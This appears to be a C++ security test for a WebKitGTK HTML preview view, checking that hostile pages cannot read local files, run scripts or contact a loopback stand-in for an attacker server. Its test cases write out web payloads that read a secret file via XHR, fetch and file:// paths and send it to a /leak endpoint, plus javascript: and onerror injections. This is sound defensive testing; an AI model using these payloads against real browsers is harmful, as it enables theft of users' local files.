// What a hostile page can do in the WebKitGTK preview (run with xvfb-run): each attack is a small
// page handed to the view, sometimes followed by a user's click. A listener on 127.0.0.1 stands
// for the attacker's server and must receive nothing; a secret local file must neither leak nor
// change; the view must still show the page it was given.
#include <gtest/gtest.h>
#include <gtk/gtk.h>

#include <algorithm>
#include <chrono>
#include <string>
#include <vector>

#include "browser/webkit/webkit_browser_view.h"
#include "loopback_listener.h"
#include "png_fixture.h"
#include "support/scoped_env.h"
#include "support/test_dir.h"

namespace scoop::browser {
namespace {

using testing::kPng;

constexpr char kSecret[] = "SECRET-7f3a9c";
constexpr char kCss[] = "body { color: rgb(1, 2, 3) }";

// Runs the main loop for a while: pages' timers, refreshes and loads get their chance.
void Settle(int ms) {
  auto deadline = std::chrono::steady_clock::now() + std::chrono::milliseconds(ms);
  while (std::chrono::steady_clock::now() < deadline) {
    if (!g_main_context_iteration(nullptr, FALSE)) g_usleep(1000);
  }
}

// The page and its frames as markup, then the width of every picture: what a page that got
// hold of something would show.
constexpr char kProbe[] =
    "(function() {"
    "  var text = document.documentElement.outerHTML;"
    "  for (var f of document.querySelectorAll('iframe, object, embed')) {"
    "    try { text += f.contentDocument.documentElement.outerHTML; } catch (e) {}"
    "  }"
    "  var widths = [];"
    "  for (var i of document.images) widths.push(i.naturalWidth);"
    "  return text + '\\nwidths:' + widths.join(',');"
    "})()";

class SecurityTest : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!gtk_init_check(nullptr, nullptr)) GTEST_SKIP() << "no display";
    root_.Write("secret.txt", kSecret);
    root_.Write("dir/a.png", kPng);
    root_.Write("evil.js", "document.title = 'script ran'; fetch('" + listener_.Origin() +
                               "/local-script-ran');");
  }

  // A drive-Z path of a file in the test folder (drive Z: is the root of the file system).
  std::string ZPath(const std::string& name) const { return "z:" + (root_ / name); }

  testing::TestDir root_;
  testing::ScopedEnv drive_c_{"SCOOP_DRIVE_C", root_.path().string()};
  testing::LoopbackListener listener_{kPng, kCss};
};

TEST_F(SecurityTest, AttacksReachNothing) {
  const std::string origin = listener_.Origin();
  const std::string leak = "fetch('" + origin + "/leak?' + encodeURIComponent(t))";
  // Every script of the attacks first marks the page, so a script that ran shows even when the
  // filter stops what it sends.
  const std::string ran = "document.title = 'script ran'; ";
  struct Case {
    const char* name;
    std::string page;
    std::string click;  // id of an element the user then clicks, if any
  };
  const std::vector<Case> cases = {
      {"synchronous XHR of a drive path, sent out with fetch",
       "<script>" + ran + "var x = new XMLHttpRequest(); x.open('GET', '" + ZPath("secret.txt") +
           "', false); x.send(); var t = x.responseText; " + leak + ";</script>",
       ""},
      {"fetch and asynchronous XHR of local files",
       "<script>" + ran + "fetch('c:/secret.txt').then(r => r.text()).then(t => " + leak +
           "); var x = new XMLHttpRequest(); x.open('GET', 'file://" + (root_ / "secret.txt") +
           "'); x.onload = () => { var t = x.responseText; " + leak + "; }; x.send();</script>",
       ""},
      {"script from a local file", "<script src=\"c:/evil.js\"></script>", ""},
      {"script from a local file that was handed to the view",
       "<script src=\"c:/listed.js\"></script>", ""},
      {"handler attributes and javascript: addresses",
       "<body onload=\"" + ran + "\"><img src=\"none\" onerror=\"" + ran + "fetch('" + origin +
           "/onerror')\"><iframe src=\"javascript:parent.document.title = 'script "
           "ran'\"></iframe>" +
           "<a id=\"go\" href=\"javascript:document.title = 'script ran'\">x</a>",
       "go"},
      {"location set by a script",
       "<script>" + ran + "location = '" + origin + "/navigated';</script>", ""},
      {"meta refresh to the network",
       "<meta http-equiv=\"refresh\" content=\"0;url=" + origin + "/refreshed\">", ""},
      {"meta refresh to a local file",
       "<meta http-equiv=\"refresh\" content=\"0;url=c:/secret.txt\">", ""},
      {"form posted on the user's click",
       "<form method=\"post\" action=\"" + origin +
           "/posted\"><input name=\"a\" value=\"b\"><input type=\"submit\" id=\"go\"></form>",
       "go"},
      {"link followed on the user's click", "<a id=\"go\" href=\"" + origin + "/followed\">x</a>",
       "go"},
      {"link opening a new window",
       "<a id=\"go\" target=\"_blank\" href=\"" + origin + "/popup\">x</a>", "go"},
      {"local file downloaded on the user's click",
       "<a id=\"go\" download href=\"c:/secret.txt\">x</a>", "go"},
      {"frame of a remote page", "<iframe src=\"" + origin + "/framed\"></iframe>", ""},
      {"frame and object of a local file",
       "<iframe src=\"c:/secret.txt\"></iframe><iframe src=\"file://" + (root_ / "secret.txt") +
           "\"></iframe><object data=\"c:/secret.txt\" type=\"text/plain\"></object>",
       ""},
      {"local pictures that were not handed to the view",
       "<img src=\"c:/dir/a.png\"><img src=\"" + ZPath("dir/a.png") + "\"><img src=\"file://" +
           (root_ / "dir/a.png") + "\">",
       ""},
      {"local stylesheet that was not handed to the view",
       "<link rel=\"stylesheet\" href=\"c:/secret.txt\">", ""},
      {"prefetches, preloads, preconnections, media and tracks",
       "<link rel=\"prefetch\" href=\"" + origin + "/prefetch\"><link rel=\"preconnect\" href=\"" +
           origin + "\"><link rel=\"dns-prefetch\" href=\"" + origin +
           "\"><link rel=\"preload\" as=\"script\" " + "href=\"" + origin +
           "/preload.js\"><link rel=\"preload\" as=\"fetch\" href=\"" + origin +
           "/preload-fetch\"><video autoplay src=\"" + origin + "/video.mp4\"></video>" +
           "<audio autoplay preload=\"auto\" src=\"" + origin + "/audio.ogg\"></audio>" +
           "<video><track default src=\"" + origin + "/track.vtt\"></video><embed src=\"" + origin +
           "/embed.swf\">",
       ""},
  };

  WebKitBrowserView view;
  // Files the dialog did hand over: serving them must not open the way to anything else.
  view.SetServedFiles({{"c:/served.png", "c:/dir/a.png"}, {"c:/listed.js", "c:/evil.js"}});
  for (size_t n = 0; n < cases.size(); ++n) {
    const Case& c = cases[n];
    const std::string marker = "PAGE" + std::to_string(n);
    listener_.Clear();
    ASSERT_EQ(view.RenderHtmlText("<p>" + marker + "</p>" + c.page), com::S_OK) << c.name;
    if (!c.click.empty()) {
      view.EvaluateScript("document.getElementById('" + c.click + "').click(); ''");
    }
    Settle(700);

    EXPECT_EQ(listener_.Requests(), std::vector<std::string>{}) << c.name;
    EXPECT_EQ(view.Uri(), "about:blank") << c.name;
    EXPECT_EQ(view.EvaluateScript("document.title"), "") << c.name;
    EXPECT_EQ(view.BodyOuterText().substr(0, marker.size()), marker) << c.name;
    std::string seen = view.EvaluateScript(kProbe).value_or("");
    EXPECT_EQ(seen.find(kSecret), std::string::npos) << c.name;
    std::string widths = seen.substr(seen.rfind("widths:") + 7);
    EXPECT_EQ(widths.find_first_not_of("0,"), std::string::npos) << c.name << ": " << widths;
  }
  EXPECT_EQ(root_.Read("secret.txt"), kSecret);
}

TEST_F(SecurityTest, OnlyPicturesAndStylesheetsComeFromTheNetwork) {
  const std::string origin = listener_.Origin();
  WebKitBrowserView view;
  // The cached picture answers from its copy: the network never sees it.
  view.SetServedFiles({{origin + "/cached.png", "c:/dir/a.png"}, {"c:/local.png", "c:/dir/a.png"}});
  ASSERT_EQ(view.RenderHtmlText("<link rel=\"stylesheet\" href=\"" + origin + "/site.css\">" +
                                "<img src=\"" + origin + "/remote.png\"><img src=\"" + origin +
                                "/cached.png\"><img src=\"c:/local.png\">"),
            com::S_OK);
  // Even a script that does run in the page (here the view's own) fetches nothing else.
  view.EvaluateScript("fetch('" + origin +
                      "/fetched'); var x = new XMLHttpRequest(); x.open('GET', '" + origin +
                      "/requested'); x.send(); ''");
  Settle(300);
  std::string widths = "String([].map.call(document.images, i => i.naturalWidth))";
  EXPECT_EQ(view.EvaluateScript(widths), "5,5,5");
  EXPECT_EQ(view.EvaluateScript("getComputedStyle(document.body).color"), "rgb(1, 2, 3)");
  std::vector<std::string> lines;
  for (const auto& request : listener_.Requests()) {
    lines.push_back(request.substr(0, request.find(" HTTP/")));
  }
  std::sort(lines.begin(), lines.end());
  EXPECT_EQ(lines, (std::vector<std::string>{"GET /remote.png", "GET /site.css"}));
}

}  // namespace
}  // namespace scoop::browser
